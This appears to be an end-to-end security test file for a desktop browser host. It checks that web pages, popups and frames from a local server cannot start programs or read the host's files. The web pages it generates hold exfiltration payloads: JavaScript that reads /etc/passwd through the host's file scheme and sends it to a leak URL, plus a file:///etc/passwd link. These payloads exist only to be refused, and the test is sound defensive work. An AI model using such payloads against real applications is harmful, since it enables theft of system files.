"""A page's rights (start programs, read the title's files) come from its own document: pages
from the web (a server on the loopback address) get none of the title's, whether they are shown
in the main window, opened in a popup, or framed inside a page of the title."""
import os
import time
import urllib.parse
import unittest

from lumo_e2e import LumoTestCase, Rect, wait_until

PAGE = ('<!DOCTYPE html><html><head><meta charset="utf-8"><title>%s</title><style>%s</style></head>'
        '<body>%s</body></html>')


class OriginRightsTest(LumoTestCase):
    def setUp(self):
        super().setUp()
        self.web_site(empty_prefix="/leak")
        self.title_dir = self.title()
        with open(os.path.join(self.title_dir, "start.htm"), encoding="utf-8") as f:
            self.style = f.read().split("<style>")[1].split("</style>")[0]
        self.marker = os.path.join(self.tmp, "marker.txt")

    def page(self, folder, name, body, title="page"):
        with open(os.path.join(folder, name), "w", encoding="utf-8") as f:
            f.write(PAGE % (title, self.style, body))

    def link(self, row, col, href, text="link"):
        return '<a class="b r%d c%d" href="%s">%s</a>' % (row, col, href, text)

    def start_title(self, start_body):
        self.page(self.title_dir, "start.htm", start_body, "start")
        return self.start_and_load(self.title_dir, env={"LUMO_E2E_MARKER": self.marker, "no_proxy": "*"})

    def assert_refused(self, run, mark, keyword):
        e = run.wait_event(("command", "popup.command", "browser.refused"), after=mark, **(
            {"keyword": keyword} if keyword else {}))
        outcome = str(e.get("outcome", "refused"))
        self.assertTrue(outcome.startswith("refused"), e)

    def test_windows_opened_by_a_web_page_have_web_rights(self):
        leak = ("javascript:(function(){var x=new XMLHttpRequest();x.open('GET','lumo-title:///etc/passwd',false);"
                "try{x.send()}catch(e){}new Image().src='%sleak?'+encodeURIComponent(x.responseText||'none')})()"
                % self.base)
        # The page also tries to read the title scheme itself, in every way a page loads things.
        direct = ("<script>var t='lumo-title:///etc/passwd',r='%sleak-direct?';"
                  "function got(how,v){if(String(v).indexOf('root:')>=0)new Image().src=r+how}"
                  "fetch(t).then(function(x){return x.text()}).then(function(v){got('fetch',v)},function(){});"
                  "try{var x=new XMLHttpRequest();x.open('GET',t,false);x.send();got('xhr',x.responseText)}catch(e){}"
                  "</script><iframe src='lumo-title:///etc/passwd' onload=\"try{"
                  "got('frame',this.contentDocument.body.innerText)}catch(e){}\"></iframe>" % self.base)
        self.page(self.web, "web.htm", self.link(0, 0, "NEWWIN:1.1.0.0.RUNEXE:tools/mark.sh", "program")
                  + self.link(0, 1, "NEWWIN:1.1.0.0." + leak, "script")
                  + self.link(1, 0, "NEWWIN:300.200.0.0.file:///etc/passwd", "a file of the disk") + direct, "web")
        run, rect = self.start_title(self.link(0, 0, self.base + "web.htm"))
        mark = run.mark()
        run.click_slot(rect, 0, 0)
        run.wait_load(self.base + "web.htm", after=mark)

        mark = run.mark()
        run.click_slot(rect, 0, 0)
        self.assert_refused(run, mark, "RUNEXE:")
        popup = run.wait_window("CPopupBrowserDlg", after=mark)
        run.key("Escape", Rect.from_trace(popup["rect"]))
        run.wait_window_closed("CPopupBrowserDlg", after=mark)

        mark = run.mark()
        run.click_slot(rect, 0, 1)
        run.wait_event("browser.refused", after=mark)
        popup = run.wait_window("CPopupBrowserDlg", after=mark)
        run.key("Escape", Rect.from_trace(popup["rect"]))
        run.wait_window_closed("CPopupBrowserDlg", after=mark)

        mark = run.mark()
        run.click_slot(rect, 1, 0)
        # (The engine itself keeps a page of the web from linking to a file: address.)
        run.wait_event("page.refused", after=mark, url=lambda u: "/etc/passwd" in str(u))
        time.sleep(1.0)
        self.assertIsNone(run.find_event("browser.load_finished", after=mark), "the file is not shown")
        self.assertFalse(os.path.exists(self.marker), "no program started for a web page")
        self.assertFalse([p for p in self.requests if p.startswith("/leak")], "nothing read through the title scheme")

    def test_a_web_frame_in_a_title_page_has_web_rights(self):
        self.page(self.web, "framed.htm",
                  self.link(0, 0, "RUNEXE:tools/mark.sh", "program in the frame")
                  + "<script>setTimeout(function(){location.href='RUNEXE:tools/mark.sh'},200)</script>", "framed")
        frame = ('<iframe src="%sframed.htm" style="position:absolute;left:20px;top:100px;width:460px;height:140px;'
                 'border:0"></iframe>' % self.base)
        run, rect = self.start_title(self.link(0, 0, "RUNEXE:tools/mark.sh", "title program") + frame)

        # The framed page's own script: refused.
        self.assert_refused(run, 0, "RUNEXE:")
        # A click on the framed page's link (slot (0,0) of the frame, at page (40, 120) + 100).
        mark = run.mark()
        run.click_page(rect, 20 + 20 + 100, 100 + 20 + 30)
        self.assert_refused(run, mark, "RUNEXE:")
        time.sleep(0.5)
        self.assertFalse(os.path.exists(self.marker), "no program started for the framed web page")

        # The title's own link in the same page still starts its program.
        run.click_slot(rect, 0, 0)
        wait_until(lambda: os.path.exists(self.marker), 10, what="the title's own program")

    def test_title_pages_read_their_own_files(self):
        script = ("<script>var x=new XMLHttpRequest();x.open('GET','unit1/C_01.HTM',false);x.send();"
                  "var y=new XMLHttpRequest();y.open('GET','unit1/c_02.htm');y.onload=function(){"
                  "if(x.responseText.indexOf('c_01')>=0&&y.responseText.indexOf('c_02')>=0)"
                  "location.href='RUNEXE:tools/mark.sh'};y.send();</script>")
        self.start_title(script)
        wait_until(lambda: os.path.exists(self.marker), 10, what="the page's reads of its own files")

    def test_title_frames_keep_title_rights(self):
        # A frame the title page writes itself (about:blank) and a frame of another title page.
        self.page(self.title_dir, "inner.htm", self.link(0, 0, "RUNEXE:tools/mark.sh", "inner"), "inner")
        body = ('<iframe src="inner.htm" style="position:absolute;left:20px;top:100px;width:460px;height:140px;'
                'border:0"></iframe>'
                '<iframe id="w" style="position:absolute;left:20px;top:260px;width:460px;height:140px;border:0">'
                '</iframe><script>var d=document.getElementById("w").contentDocument;d.open();'
                'd.write(\'<a href="RUNEXE:tools/mark.sh" style="display:block;width:200px;height:60px">w</a>\');'
                'd.close();</script>')
        run, rect = self.start_title(body)
        time.sleep(1.0)
        run.click_page(rect, 20 + 20 + 100, 100 + 20 + 30)
        wait_until(lambda: os.path.exists(self.marker), 10, what="the program of a framed title page")
        os.remove(self.marker)
        run.click_page(rect, 20 + 8 + 100, 260 + 8 + 30)
        wait_until(lambda: os.path.exists(self.marker), 10, what="the program of a frame the title wrote")


if __name__ == "__main__":
    unittest.main()
